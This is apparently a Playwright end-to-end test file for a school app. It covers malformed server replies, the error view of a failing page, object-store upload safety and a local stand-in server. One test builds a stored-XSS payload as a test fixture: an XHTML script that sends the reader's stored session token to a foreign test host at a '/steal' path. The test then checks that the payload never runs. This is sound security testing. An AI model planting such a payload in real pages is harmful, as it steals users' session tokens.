import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { spawn } from 'node:child_process';
import { expect, test, type APIRequestContext, type Page } from '@playwright/test';
import { rootDir } from '../server/settings.ts';
import { rawRequest } from '../server/test_client.ts';
import { COSClientBase } from '../src/utils/upload/cos/cos_client_base.ts';
import type { COSConfig } from '../src/utils/upload/cos/cos_config.ts';
import { closeUpdateDialog, clientHeaders, signIn as signInAtStandIn } from './app_start';
import { getStored } from './stand_in';

// Bad replies, broken pages and what the stand-in refuses, seen from the browser.

/** Signs the teacher in through the sign-in page; ends on the index page. */
async function signInAsTeacher(page: Page): Promise<void> {
  await page.addInitScript(() => localStorage.setItem('CapacitorStorage.sp_agreement', 'true'));
  await page.goto('/');
  await expect(page).toHaveURL(/\/login$/, { timeout: 15_000 });
  await page.getByLabel('请输入你的手机号/账号').fill('teacher');
  await page.getByLabel('请输入登录密码').fill('Teacher@123');
  await page.getByRole('checkbox', { name: '我已阅读并同意' }).tap();
  await page.getByRole('button', { name: /^登录/ }).tap();
  await expect(page.getByTestId('index-page')).toBeVisible();
  await closeUpdateDialog(page);
}

/** The signed-in user as the app stored it. */
async function storedUser(page: Page): Promise<{ user: Record<string, unknown> }> {
  const text = await page.evaluate(() => localStorage.getItem('CapacitorStorage.sp_user_info'));
  const bytes = JSON.parse(JSON.parse(text!) as string) as number[];
  return JSON.parse(Buffer.from(bytes).toString('utf8'));
}

/** The index page's bar tabs (the campus tab has tabs of its own). */
const barTabs = (page: Page) =>
  page
    .getByRole('tablist')
    .filter({ has: page.getByRole('tab', { name: '消息' }) })
    .getByRole('tab');

test('a user reply with fields of the wrong type still opens the index page, converted', async ({
  page,
}) => {
  await page.route('**/api/user/getInfo', async (route) => {
    const response = await route.fetch();
    const json = (await response.json()) as { data: { user: Record<string, unknown> } };
    json.data.user.realname = { a: 1 };
    json.data.user.mobile = 13800000003;
    await route.fulfill({ response, json });
  });
  await signInAsTeacher(page);
  await expect(barTabs(page)).toHaveCount(5);
  await expect(page.getByTestId('home-drawer')).toHaveCount(1);
  const { user } = await storedUser(page);
  expect([user.realname, user.mobile]).toEqual([null, '13800000003']);
  await page.screenshot({ path: 'test-results/resilience-converted-reply.png' });
  // and it starts again from what it stored
  await page.reload();
  await expect(page.getByTestId('index-page')).toBeVisible();
});

test('a page that fails shows the error view; back leaves it with the tabs intact', async ({
  page,
}) => {
  await signInAsTeacher(page);
  await page.evaluate(() => window.__e2e!.openBrokenPage());
  const error = page.getByTestId('page-error');
  await expect(error).toBeVisible();
  await expect(error.getByText('页面出错了')).toBeVisible();
  await expect(page.locator('[data-route="/broken"]')).toHaveAttribute('data-phase', 'idle');
  await page.screenshot({ path: 'test-results/resilience-error-view.png' });
  // a reload builds it again, and it fails again
  await error.getByRole('button', { name: '重新加载' }).tap();
  await expect(page.getByTestId('page-error')).toBeVisible();
  await page.goBack();
  await expect(page.getByTestId('page-error')).toHaveCount(0);
  await expect(page).toHaveURL(/\/index$/);
  const tabs = barTabs(page);
  await expect(tabs).toHaveCount(5);
  await tabs.last().tap();
  await expect(tabs.last()).toHaveAttribute('aria-selected', 'true');
  await page.screenshot({ path: 'test-results/resilience-after-back.png' });
});

test.describe('the object store', () => {
  /** A temporary key from the credentials endpoint, and a signed PUT of `body` made with it. */
  async function signedPut(
    request: APIRequestContext,
    name: string,
    contentType: string,
    body: string,
    { forged = false, as = ['teacher', 'Teacher@123'], module = '' } = {},
  ) {
    const { token } = await signInAtStandIn(request, as[0]!, as[1]!);
    const res = await request.get('/api/cloudDisk/cloudDiskContent/cos/getTempKey', {
      headers: clientHeaders(token),
    });
    const data = ((await res.json()) as { data: Record<string, unknown> }).data;
    const issued = (data.tempKeyInfo as { credentials: Record<string, string> }).credentials;
    // forged: a key of the right form that the credentials endpoint never gave out
    const credentials = forged
      ? { tmpSecretId: 'AKID' + '0'.repeat(24), tmpSecretKey: 'forged', sessionToken: 'forged' }
      : issued;
    const base = new URL(process.env.E2E_BASE_URL!);
    // the client's own signer, given its endpoint directly (its settings are the build's)
    const config = {
      tmpSecretId: credentials.tmpSecretId!,
      tmpSecretKey: credentials.tmpSecretKey!,
      uri: `http://${String(data.bucket)}.cos.${String(data.region)}.localhost:${base.port}`,
    };
    const signer = new COSClientBase(config as unknown as COSConfig);
    const prefixes = data.filePath as Record<string, string>;
    const key = `${module === '' ? Object.values(prefixes)[0] : prefixes[module]}/${name}`;
    const bytes = Buffer.from(body);
    const put = signer.getRequest(
      key,
      { 'content-type': contentType, 'content-length': String(bytes.length) },
      credentials.sessionToken!,
    );
    const url = new URL(put.url);
    const answer = await rawRequest(base.origin, 'PUT', url.pathname, {
      headers: { ...put.headers, host: url.host, 'content-length': String(bytes.length) },
      body: bytes,
    });
    return { status: answer.status, readUrl: `${String(data.domain)}${key}` };
  }

  test('an HTML object written with issued credentials downloads, never runs', async ({
    page,
    request,
  }) => {
    const html = '<!doctype html><title>stored</title><script>document.title = "ran"</script>';
    const { status, readUrl } = await signedPut(request, 'page.html', 'text/html', html);
    expect(status).toBe(200);
    const download = page.waitForEvent('download');
    await page.goto(readUrl).catch(() => {});
    expect((await download).url()).toBe(readUrl);
    expect(await page.title()).not.toBe('ran');
  });

  test("a student's stored XSL page runs nothing when a signed-in teacher opens it", async ({
    page,
    request,
  }) => {
    const foreign = async () =>
      (await (await request.get('/__test__/foreign')).json()) as {
        origin: string;
        requests: { url: string }[];
      };
    const { origin } = await foreign();
    // an XHTML page that would hand the reader's token to another site and mark its title
    const steal = `new Image().src = '${origin}/steal?t=' + localStorage.getItem('CapacitorStorage.sp_token'); document.title = 'ran';`;
    const xhtml = `<html xmlns="http://www.w3.org/1999/xhtml"><head><title>stored</title><script>${steal}</script></head><body/></html>`;
    const { status, readUrl } = await signedPut(request, 'a.xsl', 'text/xsl', xhtml, {
      as: ['student', 'Student@123'],
      module: 'avatar',
    });
    expect(status).toBe(200);
    expect(readUrl).toMatch(
      /^http:\/\/qinghe-1300000000\.cos\.ap-shanghai\.localhost:\d+\/avatar\/1001\/4\/a\.xsl$/,
    );
    const stored = await getStored(readUrl);
    expect(stored.headers['content-type']).toBe('application/octet-stream');
    expect(stored.headers['content-security-policy']).toBe("sandbox; default-src 'none'");

    await signInAsTeacher(page);
    expect(
      await page.evaluate(() => localStorage.getItem('CapacitorStorage.sp_token')),
    ).toBeTruthy();
    // from the bucket's own host it only downloads
    const download = page.waitForEvent('download');
    await page.goto(readUrl).catch(() => {});
    expect((await download).url()).toBe(readUrl);
    // under the app's origin there is nothing stored to open
    const onApp = await page.goto('/cos' + new URL(readUrl).pathname);
    expect(onApp!.status()).toBe(404);
    if (process.env.E2E_SHOTS) {
      await page.screenshot({ path: `${process.env.E2E_SHOTS}/stored_xsl_on_app.png` });
    }
    expect(await page.title()).not.toBe('ran');
    await page.waitForTimeout(300);
    expect((await foreign()).requests.filter((r) => r.url.startsWith('/steal'))).toEqual([]);
  });

  test('a write without issued credentials is refused', async ({ request }) => {
    const { status, readUrl } = await signedPut(request, 'forged.png', 'image/png', 'x', {
      forged: true,
    });
    expect(status).toBe(403);
    expect((await getStored(readUrl)).status).toBe(404);
  });
});

test('the stand-in as "npm start" runs it serves no test hooks and stops on SIGTERM', async ({
  request,
}) => {
  // dist/ holds the test build, which the stand-in started by hand refuses to serve
  const dist = fs.mkdtempSync(path.join(os.tmpdir(), 'start-dist-'));
  const child = spawn(
    process.execPath,
    ['--import', 'tsx', 'server/main.ts', '--port', '0', '--dist', dist],
    { cwd: rootDir, stdio: ['ignore', 'pipe', 'inherit'] },
  );
  const exited = new Promise<number | null>((resolve) => child.on('exit', (code) => resolve(code)));
  try {
    const base = await new Promise<string>((resolve, reject) => {
      let out = '';
      child.stdout.on('data', (c: Buffer) => {
        out += c.toString();
        const m = /running at (http:\/\/\S+)/.exec(out);
        if (m) resolve(m[1]);
      });
      child.on('exit', () => reject(new Error(`stand-in exited: ${out}`)));
    });
    expect((await request.get(`${base}/__test__/requests`)).status()).toBe(404);
    expect((await request.get(`${base}/api/health`)).status()).toBe(200);
  } finally {
    child.kill('SIGTERM');
  }
  expect(await exited).toBe(0);
});
